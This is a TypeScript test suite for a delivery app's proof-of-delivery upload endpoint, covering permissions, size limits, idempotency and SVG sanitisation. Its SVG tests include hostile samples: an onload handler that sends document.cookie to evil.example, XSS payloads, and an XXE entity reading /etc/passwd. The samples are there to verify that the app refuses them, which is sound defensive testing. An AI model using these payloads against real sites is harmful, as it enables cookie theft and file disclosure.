import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import http from 'node:http';
import net from 'node:net';
import { after, before, describe, test } from 'node:test';
import { checkSvg, sniffImage } from '../src/domain/images.js';
import { PHOTO_MAX_BYTES, SIGNATURE_MAX_BYTES } from '../src/domain/proofs.js';
import { as, count, createSale, makeApp, type TestApp, type Who } from './helpers.js';

// Smallest images of each kind, as their bytes begin.
const JPEG = Buffer.concat([
  Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 16]),
  Buffer.from('JFIF\0foto'),
  Buffer.from([0xff, 0xd9]),
]);
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=',
  'base64',
);
const SIGNATURE_SVG = Buffer.from(
  '<?xml version="1.0" encoding="UTF-8"?>\n<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 300 120" width="300" height="120">' +
    '<title>Firma</title><path d="M10 80 C 40 10, 65 10, 95 80 S 150 150, 180 80" fill="none" stroke="#000" stroke-width="2" stroke-linecap="round"/>' +
    '<polyline points="200,80 220,60 240,90" fill="none" stroke="black"/></svg>',
);

const sha256 = (b: Buffer) => createHash('sha256').update(b).digest('hex');

type Parts = { photo?: Buffer; signature?: Buffer; fields?: Record<string, string> };

/** A multipart/form-data body exactly as a browser's FormData sends it. */
async function form(parts: Parts) {
  const fd = new FormData();
  if (parts.photo) fd.append('photo', new Blob([parts.photo], { type: 'image/jpeg' }), 'foto.jpg');
  if (parts.signature) fd.append('signature', new Blob([parts.signature], { type: 'image/svg+xml' }), 'firma.svg');
  for (const [k, v] of Object.entries(parts.fields ?? {})) fd.append(k, v);
  const req = new Request('http://localhost/', { method: 'POST', body: fd });
  return { payload: Buffer.from(await req.arrayBuffer()), contentType: req.headers.get('content-type')! };
}

/** A time as a device in Buenos Aires writes it (offset -03:00). */
const inBuenosAires = (at: Date) => new Date(at.getTime() - 3 * 3600_000).toISOString().slice(0, 19) + '-03:00';
// The driver confirmed the delivery an hour ago, to the minute: kept work within the accepted bounds.
const CONFIRMED = new Date(Math.floor(Date.now() / 60_000) * 60_000 - 3600_000);
const TIME = inBuenosAires(CONFIRMED);
const FIELDS = { recordedAt: TIME, latitude: '-34.60367', longitude: '-58.38475' };

describe('proof of delivery', () => {
  let app: TestApp;

  before(async () => (app = await makeApp()));
  after(() => app.close());

  /** A new sale of the seller's, for a buyer in a zone of the driver's, that nothing has touched yet. */
  const freshSale = () => createSale(app, 'seller');

  /** Delivered as the app records it: the receiver, then the state. */
  async function delivered(receiver: Record<string, string> = { name: 'Ana', lastname: 'Suárez', dni: '28999111' }) {
    const nro = await freshSale();
    const r = await as(app, 'driver', {
      method: 'POST',
      url: '/sale/AddSaleDelivered',
      payload: { nroVenta: nro, ...receiver },
    });
    assert.equal(r.statusCode, 200, r.body);
    const s = await as(app, 'driver', {
      method: 'PUT',
      url: `/sale/ChangeDeliveryState?nroVenta=${nro}&state=2&comment=Entregado`,
    });
    assert.equal(s.statusCode, 200, s.body);
    return nro;
  }

  async function post(who: Who, nro: number | string, parts: Parts, key?: string) {
    const { payload, contentType } = await form(parts);
    return as(app, who, {
      method: 'POST',
      url: `/sale/${nro}/proof`,
      payload,
      headers: { 'content-type': contentType, ...(key ? { 'idempotency-key': key } : {}) },
    });
  }

  const stored = (nro: number) => app.db.selectFrom('deliveryProofs').selectAll().where('nroVenta', '=', nro).execute();

  test('a proof is stored with the hashes of its images and read back by its record and images', async () => {
    const nro = await delivered();
    const res = await post('driver', nro, { photo: JPEG, signature: SIGNATURE_SVG, fields: FIELDS }, 'prueba-1');
    assert.equal(res.statusCode, 200, res.body);
    const record = res.json();
    assert.equal(record.nroVenta, nro);
    assert.equal(record.recordedAt, CONFIRMED.toISOString());
    assert.equal(record.latitude, -34.60367);
    assert.equal(record.longitude, -58.38475);
    assert.deepEqual(record.receiver, { name: 'Ana', lastname: 'Suárez', dni: '28999111' });
    assert.deepEqual(record.photo, { contentType: 'image/jpeg', sha256: sha256(JPEG), bytes: JPEG.length });
    assert.deepEqual(record.signature, {
      contentType: 'image/svg+xml',
      sha256: sha256(SIGNATURE_SVG),
      bytes: SIGNATURE_SVG.length,
    });

    const rows = await stored(nro);
    assert.equal(rows.length, 1);
    assert.ok(Buffer.from(rows[0].photo!).equals(JPEG), 'the photo is kept in the database byte for byte');
    assert.equal(rows[0].photoSha256, sha256(JPEG));

    assert.deepEqual((await as(app, 'seller', { url: `/sale/${nro}/proof` })).json(), record);
    for (const [path, bytes, type] of [
      ['photo', JPEG, 'image/jpeg'],
      ['signature', SIGNATURE_SVG, 'image/svg+xml'],
    ] as const) {
      const img = await as(app, 'seller', { url: `/sale/${nro}/proof/${path}` });
      assert.equal(img.statusCode, 200);
      assert.ok(img.rawPayload.equals(bytes), `${path}: the bytes as sent`);
      assert.equal(img.headers['content-type'], type);
      assert.equal(img.headers['x-content-type-options'], 'nosniff');
      const csp = String(img.headers['content-security-policy']);
      assert.match(csp, /default-src 'none'/);
      assert.match(csp, /sandbox/);
      assert.doesNotMatch(csp, /script-src/);
    }
  });

  test('the sales lists and the sale record tell of the proof; a sale without one has no such member', async () => {
    const nro = await delivered({ name: 'Bruno', lastname: 'Díaz' });
    const byDriver = () =>
      as(app, 'driver', { url: `/sale/FilterSales?idDeliveryMan=${app.ids.driver}&deliverytate=2` });
    const find = (list: { ventas: { nroVenta: number; proof?: { receiver: { name: string } } }[] }) =>
      list.ventas.find((s) => s.nroVenta === nro);
    // Read once first, so the kept list must move on when the proof arrives.
    assert.equal(find((await byDriver()).json())!.proof, undefined);

    assert.equal((await post('driver', nro, { signature: PNG, fields: { recordedAt: TIME } })).statusCode, 200);
    const expected = {
      recordedAt: CONFIRMED.toISOString(),
      receiver: { dni: null, name: 'Bruno', lastname: 'Díaz' },
      photo: false,
      signature: true,
      position: false,
    };
    assert.deepEqual(find((await byDriver()).json())!.proof, expected);
    const bySeller = await as(app, 'seller', { url: `/sale/FilterSales?idSeller=${app.ids.seller}&nroVenta=${nro}` });
    assert.deepEqual(find(bySeller.json())!.proof, expected);
    assert.deepEqual((await as(app, 'seller', { url: `/sale/${nro}` })).json().proof, expected);

    // A receiver typed again later is the one the kept lists name.
    await as(app, 'driver', {
      method: 'POST',
      url: '/sale/AddSaleDelivered',
      payload: { nroVenta: nro, name: 'Bruna', lastname: 'Díaz' },
    });
    assert.equal(find((await byDriver()).json())!.proof!.receiver.name, 'Bruna');

    const other = await freshSale();
    assert.ok(!('proof' in (await as(app, 'seller', { url: `/sale/${other}` })).json()));
  });

  describe('who may send and read a proof', () => {
    let nro: number;
    before(async () => {
      nro = await delivered();
      assert.equal((await post('driver', nro, { photo: JPEG, fields: FIELDS })).statusCode, 200);
    });

    const reads: [Who, number][] = [
      ['driver', 200],
      ['seller', 200],
      ['admin', 200],
      ['seller2', 404],
      ['driver2', 404],
    ];
    for (const path of ['proof', 'proof/photo']) {
      for (const [who, status] of reads) {
        test(`GET /sale/:n/${path} as ${who}: ${status}`, async () => {
          const res = await as(app, who, { url: `/sale/${nro}/${path}` });
          assert.equal(res.statusCode, status, res.body);
          if (status === 404) assert.match(res.json().message, new RegExp(`No existe la venta ${nro}`));
        });
      }
    }

    const sends: [Who, number][] = [
      ['seller', 403],
      ['seller2', 403],
      ['admin', 403],
      ['driver2', 404],
    ];
    for (const [who, status] of sends) {
      test(`POST /sale/:n/proof as ${who}: ${status}, nothing stored`, async () => {
        const target = await delivered();
        const res = await post(who, target, { photo: JPEG, fields: FIELDS });
        assert.equal(res.statusCode, status, res.body);
        assert.equal((await stored(target)).length, 0);
      });
    }

    test('a sale without a proof, or without that image, answers 404', async () => {
      const bare = await delivered();
      assert.equal((await as(app, 'driver', { url: `/sale/${bare}/proof` })).statusCode, 404);
      assert.equal((await as(app, 'seller', { url: `/sale/${nro}/proof/signature` })).statusCode, 404);
    });
  });

  test('wrong sale: a missing one, one not yet delivered, a cancelled one', async () => {
    const before = await count(app, 'deliveryProofs');
    assert.equal((await post('driver', 99999999, { photo: JPEG })).statusCode, 404);
    const notDelivered = await freshSale();
    const res = await post('driver', notDelivered, { photo: JPEG });
    assert.equal(res.statusCode, 409);
    assert.match(res.json().message, /registre la entrega antes/);
    const cancelled = await freshSale();
    await as(app, 'driver', {
      method: 'PUT',
      url: `/sale/ChangeDeliveryState?nroVenta=${cancelled}&state=3&comment=x`,
    });
    assert.equal((await post('driver', cancelled, { photo: JPEG })).statusCode, 409);
    assert.equal(await count(app, 'deliveryProofs'), before);
  });

  test("another driver's sale is refused before its body is read", async () => {
    const theirs = (
      await app.db
        .selectFrom('sales')
        .select('nroVenta')
        .where('idDeliveryMan', '=', app.ids.driver2)
        .where('isDraft', '=', 0)
        .executeTakeFirstOrThrow()
    ).nroVenta;
    // Far over every limit: were the body read first, this would be 413.
    const res = await as(app, 'driver', {
      method: 'POST',
      url: `/sale/${theirs}/proof`,
      payload: Buffer.alloc(PHOTO_MAX_BYTES * 3),
      headers: { 'content-type': 'multipart/form-data; boundary=x' },
    });
    assert.equal(res.statusCode, 404);
    assert.equal((await stored(theirs)).length, 0);
  });

  const badBodies: { name: string; parts?: Parts; json?: unknown; status: number; message: RegExp }[] = [
    {
      name: 'a photo that is text',
      parts: { photo: Buffer.from('hola, no soy una foto') },
      status: 415,
      message: /La foto no es una imagen/,
    },
    { name: 'a photo that is an SVG', parts: { photo: SIGNATURE_SVG }, status: 415, message: /se aceptan JPEG, PNG/ },
    {
      name: 'a signature that is a PDF',
      parts: { signature: Buffer.from('%PDF-1.7\n') },
      status: 415,
      message: /La firma no es/,
    },
    { name: 'a JSON body', json: { photo: 'x' }, status: 415, message: /multipart\/form-data/ },
    {
      name: 'neither photo nor signature',
      parts: { fields: { recordedAt: TIME } },
      status: 400,
      message: /una foto, una firma/,
    },
    {
      name: 'an unknown field',
      parts: { photo: JPEG, fields: { extra: '1' } },
      status: 400,
      message: /"extra" no está permitido/,
    },
    {
      name: 'latitude without longitude',
      parts: { photo: JPEG, fields: { latitude: '-34.6' } },
      status: 400,
      message: /latitud y longitud/,
    },
    {
      name: 'a latitude out of range',
      parts: { photo: JPEG, fields: { latitude: '-134.6', longitude: '-58.4' } },
      status: 400,
      message: /-90 a 90/,
    },
    {
      name: 'a longitude that is not a number',
      parts: { photo: JPEG, fields: { latitude: '-34.6', longitude: '58,4' } },
      status: 400,
      message: /"Longitud" debe ser un número/,
    },
    {
      name: 'a photo one byte over 2 MB',
      parts: { photo: Buffer.concat([JPEG, Buffer.alloc(PHOTO_MAX_BYTES + 1 - JPEG.length)]) },
      status: 413,
      message: /La foto pesa 2097153 bytes; el máximo es 2097152/,
    },
    {
      name: 'a signature one byte over 200 KB',
      parts: { signature: Buffer.concat([PNG, Buffer.alloc(SIGNATURE_MAX_BYTES + 1 - PNG.length)]) },
      status: 413,
      message: /La firma pesa/,
    },
    {
      name: 'a body over both limits together',
      parts: {
        photo: Buffer.concat([JPEG, Buffer.alloc(PHOTO_MAX_BYTES - 64 * 1024)]),
        signature: Buffer.concat([PNG, Buffer.alloc(SIGNATURE_MAX_BYTES)]),
        fields: { recordedAt: TIME.padEnd(100 * 1024, ' ') },
      },
      status: 413,
      message: /demasiado grande/,
    },
  ];
  for (const c of badBodies) {
    test(`refused: ${c.name} (${c.status})`, async () => {
      const nro = await delivered();
      const res = c.json
        ? await as(app, 'driver', { method: 'POST', url: `/sale/${nro}/proof`, payload: c.json as object })
        : await post('driver', nro, c.parts!);
      assert.equal(res.statusCode, c.status, res.body);
      assert.match(res.json().message, c.message);
      assert.equal((await stored(nro)).length, 0);
    });
  }

  test('replays: the same proof answers the first record, another proof for the delivery is 409', async () => {
    const nro = await delivered();
    const parts = { photo: JPEG, signature: SIGNATURE_SVG, fields: FIELDS };
    const first = await post('driver', nro, parts, 'envio-1');
    assert.equal(first.statusCode, 200, first.body);
    const keysBefore = await count(app, 'idempotencyKeys');

    const again = await post('driver', nro, parts, 'envio-1');
    assert.equal(again.statusCode, 200);
    assert.deepEqual(again.json(), first.json());
    // Another key (the app's entry made again) or none: still the one proof.
    assert.deepEqual((await post('driver', nro, parts, 'envio-2')).json(), first.json());
    assert.deepEqual((await post('driver', nro, parts)).json(), first.json());

    for (const key of ['envio-1', 'envio-3', undefined]) {
      const other = await post('driver', nro, { photo: PNG, signature: SIGNATURE_SVG, fields: FIELDS }, key);
      assert.equal(other.statusCode, 409, `key ${key}: ${other.body}`);
      assert.match(other.json().message, /ya tiene su comprobante/);
    }
    const moved = await post('driver', nro, { ...parts, fields: { ...FIELDS, latitude: '-34.7' } }, 'envio-1');
    assert.equal(moved.statusCode, 409);

    const rows = await stored(nro);
    assert.equal(rows.length, 1);
    assert.equal(rows[0].photoSha256, sha256(JPEG));
    assert.equal(await count(app, 'idempotencyKeys'), keysBefore, 'a replay stores no new key');
  });

  test("the proof's time: its field, else X-Recorded-At; a time the bounds refuse gives way to the server's clock", async () => {
    const header = new Date(CONFIRMED.getTime() - 60_000);
    const cases: { name: string; field?: string; header?: string; expected: 'field' | 'header' | 'server' }[] = [
      { name: 'field and header', field: TIME, header: header.toISOString(), expected: 'field' },
      { name: 'header only', header: inBuenosAires(header), expected: 'header' },
      { name: 'neither', expected: 'server' },
      { name: 'a field without its zone', field: TIME.slice(0, 16).replace('T', ' '), expected: 'server' },
      { name: 'a field an hour ahead', field: inBuenosAires(new Date(Date.now() + 3600_000)), expected: 'server' },
      {
        name: 'a field four days back',
        field: inBuenosAires(new Date(Date.now() - 4 * 86_400_000)),
        expected: 'server',
      },
    ];
    for (const c of cases) {
      const nro = await delivered();
      const { payload, contentType } = await form({ photo: JPEG, fields: c.field ? { recordedAt: c.field } : {} });
      const send = () =>
        as(app, 'driver', {
          method: 'POST',
          url: `/sale/${nro}/proof`,
          payload,
          headers: { 'content-type': contentType, ...(c.header ? { 'x-recorded-at': c.header } : {}) },
        });
      const before = Date.now();
      const res = await send();
      assert.equal(res.statusCode, 200, `${c.name}: ${res.body}`);
      const at = Date.parse(res.json().recordedAt);
      if (c.expected === 'field') assert.equal(at, CONFIRMED.getTime(), c.name);
      else if (c.expected === 'header') assert.equal(at, header.getTime(), c.name);
      else assert.ok(at >= before && at <= Date.now(), `${c.name}: dated ${res.json().recordedAt}`);
      // Sent again later, it is the same proof: a time the server supplied is no part of what was sent.
      const again = await send();
      assert.equal(again.statusCode, 200, `${c.name} again: ${again.body}`);
      assert.deepEqual(again.json(), res.json());
    }
  });

  test('two copies sent at once store one proof; two different ones at once, one of them', async () => {
    const nro = await delivered();
    const parts = { photo: JPEG, fields: FIELDS };
    const [a, b] = await Promise.all([post('driver', nro, parts, 'a-la-vez'), post('driver', nro, parts, 'a-la-vez')]);
    assert.deepEqual([a.statusCode, b.statusCode], [200, 200], a.body + b.body);
    assert.deepEqual(a.json(), b.json());
    assert.equal((await stored(nro)).length, 1);

    const other = await delivered();
    const answers = await Promise.all([post('driver', other, { photo: JPEG }), post('driver', other, { photo: PNG })]);
    assert.deepEqual(answers.map((r) => r.statusCode).sort(), [200, 409]);
    const winner = answers.find((r) => r.statusCode === 200)!.json();
    assert.equal((await stored(other))[0].photoSha256, winner.photo.sha256);
  });

  test('a key already used for another request is refused', async () => {
    const nro = await delivered();
    await as(app, 'driver', {
      method: 'PUT',
      url: `/sale/ChangeDeliveryState?nroVenta=${await freshSale()}&state=4&comment=luego`,
      headers: { 'idempotency-key': 'clave-usada' },
    });
    const res = await post('driver', nro, { photo: JPEG }, 'clave-usada');
    assert.equal(res.statusCode, 422, res.body);
    assert.equal((await stored(nro)).length, 0);
  });

  test('a malicious SVG signature is refused and nothing is stored', async () => {
    const nro = await delivered();
    const svg = Buffer.from(
      '<svg xmlns="http://www.w3.org/2000/svg" onload="fetch(\'https://evil.example/\'+document.cookie)"><path d="M0 0"/></svg>',
    );
    const res = await post('driver', nro, { signature: svg });
    assert.equal(res.statusCode, 422);
    assert.match(res.json().message, /onload no está permitido/);
    assert.equal((await stored(nro)).length, 0);
  });

  test('a body that keeps arriving past the limit is answered 413 without being read to its end', async () => {
    await app.listen({ port: 0, host: '127.0.0.1' });
    const { port } = app.server.address() as net.AddressInfo;
    const nro = await delivered();
    const bound = 64 * PHOTO_MAX_BYTES;
    // Seen from the server, since the client may meet the closed connection before it reads the answer.
    const served = new Promise<{ status: number; read: number }>((resolve) =>
      app.server.once('request', (req: http.IncomingMessage, res: http.ServerResponse) =>
        res.once('close', () => resolve({ status: res.statusCode, read: req.socket.bytesRead })),
      ),
    );
    const socket = net.connect(port, '127.0.0.1');
    let stopped = false;
    const stop = () => (stopped = true);
    socket.on('data', stop);
    socket.on('error', stop);
    const closed = new Promise((resolve) => socket.once('close', resolve));
    // Chunked, with no length to refuse up front: the limit must hold while reading.
    socket.write(
      `POST /sale/${nro}/proof HTTP/1.1\r\nhost: localhost\r\nauthorization: bearer ${app.tokens.driver}\r\n` +
        'content-type: multipart/form-data; boundary=x\r\ntransfer-encoding: chunked\r\n\r\n',
    );
    const chunk = Buffer.concat([Buffer.from('10000\r\n'), Buffer.alloc(0x10000, 0x61), Buffer.from('\r\n')]);
    let written = 0;
    const pump = () => {
      while (!stopped && written < bound) {
        written += 0x10000;
        if (!socket.write(chunk)) return void socket.once('drain', pump);
      }
      if (!stopped) socket.end('0\r\n\r\n');
    };
    pump();
    const { status, read } = await served;
    await closed;
    assert.equal(status, 413);
    // The limit (2.2 MB and a little) and what one read brings past it; not the 128 MB the client would send.
    assert.ok(read < 2 * PHOTO_MAX_BYTES, `the server read ${read} bytes`);
    assert.equal((await stored(nro)).length, 0);
  });
});

describe('image checks by their bytes', () => {
  test('each kind is told by its bytes, whatever the name or declared type', () => {
    assert.equal(sniffImage(JPEG), 'image/jpeg');
    assert.equal(sniffImage(PNG), 'image/png');
    assert.equal(sniffImage(SIGNATURE_SVG), 'image/svg+xml');
    assert.equal(sniffImage(Buffer.from('\ufeff  <svg viewBox="0 0 1 1"></svg>')), 'image/svg+xml');
    for (const other of ['GIF89a', '%PDF-1.4', '<html><svg></svg></html>', '\x89PNG', '', 'RIFF....WEBP'])
      assert.equal(sniffImage(Buffer.from(other, 'latin1')), undefined, other);
  });

  test('a drawn signature passes', () => {
    checkSvg(SIGNATURE_SVG);
    checkSvg(
      Buffer.from(
        '<svg xmlns="http://www.w3.org/2000/svg"><g transform="translate(2,3) scale(1.5)"><line x1="0" y1="0" x2="5" y2="5" stroke="rgb(0,0,0)"/></g></svg>',
      ),
    );
  });

  const hostile: [string, string][] = [
    ['script element', '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'],
    ['script in another case', '<svg><SCRIPT>alert(1)</SCRIPT></svg>'],
    ['event attribute', '<svg><path d="M0 0" onclick="alert(1)"/></svg>'],
    ['event attribute on the root', '<svg onload="alert(1)"></svg>'],
    [
      'foreignObject with HTML',
      '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
    ],
    ['external image', '<svg><image href="https://evil.example/x.png"/></svg>'],
    ['xlink reference', '<svg><use xlink:href="https://evil.example/s.svg#a"/></svg>'],
    ['link', '<svg><a href="javascript:alert(1)"><path d="M0 0"/></a></svg>'],
    ['style element', '<svg><style>@import url(https://evil.example/c.css);</style></svg>'],
    ['style attribute', '<svg><path d="M0 0" style="fill:url(https://evil.example/)"/></svg>'],
    ['url() in a paint', '<svg><path d="M0 0" fill="url(#g)"/></svg>'],
    ['javascript: in a value', '<svg><path d="M0 0" stroke="javascript:alert(1)"/></svg>'],
    ['DOCTYPE with an entity', '<!DOCTYPE svg [<!ENTITY x SYSTEM "file:///etc/passwd">]><svg><title>&x;</title></svg>'],
    ['entity in text', '<svg><title>&x;</title></svg>'],
    ['comment', '<svg><!-- --><path d="M0 0"/></svg>'],
    ['CDATA', '<svg><title><![CDATA[<script>alert(1)</script>]]></title></svg>'],
    ['processing instruction', '<?xml-stylesheet href="https://evil.example/x.xsl"?><svg></svg>'],
    ['another namespace', '<svg xmlns="http://www.w3.org/1999/xhtml"></svg>'],
    ['text outside title', '<svg>hola</svg>'],
    ['two roots', '<svg></svg><svg></svg>'],
    ['unclosed element', '<svg><g></svg>'],
    ['unquoted attribute', '<svg><path d=M0/></svg>'],
    ['repeated attribute', '<svg><path d="M0 0" d="M1 1"/></svg>'],
    ['content after the root', '<svg></svg><script>alert(1)</script>'],
  ];
  for (const [name, text] of hostile) {
    test(`refused: ${name}`, () => {
      assert.throws(
        () => checkSvg(Buffer.from(text)),
        (err: Error & { kind?: string }) => err.kind === 'unprocessable',
      );
    });
  }

  test('an SVG that is not UTF-8 is refused', () => {
    assert.throws(() =>
      checkSvg(Buffer.from([0x3c, 0x73, 0x76, 0x67, 0x3e, 0xff, 0x3c, 0x2f, 0x73, 0x76, 0x67, 0x3e])),
    );
  });
});
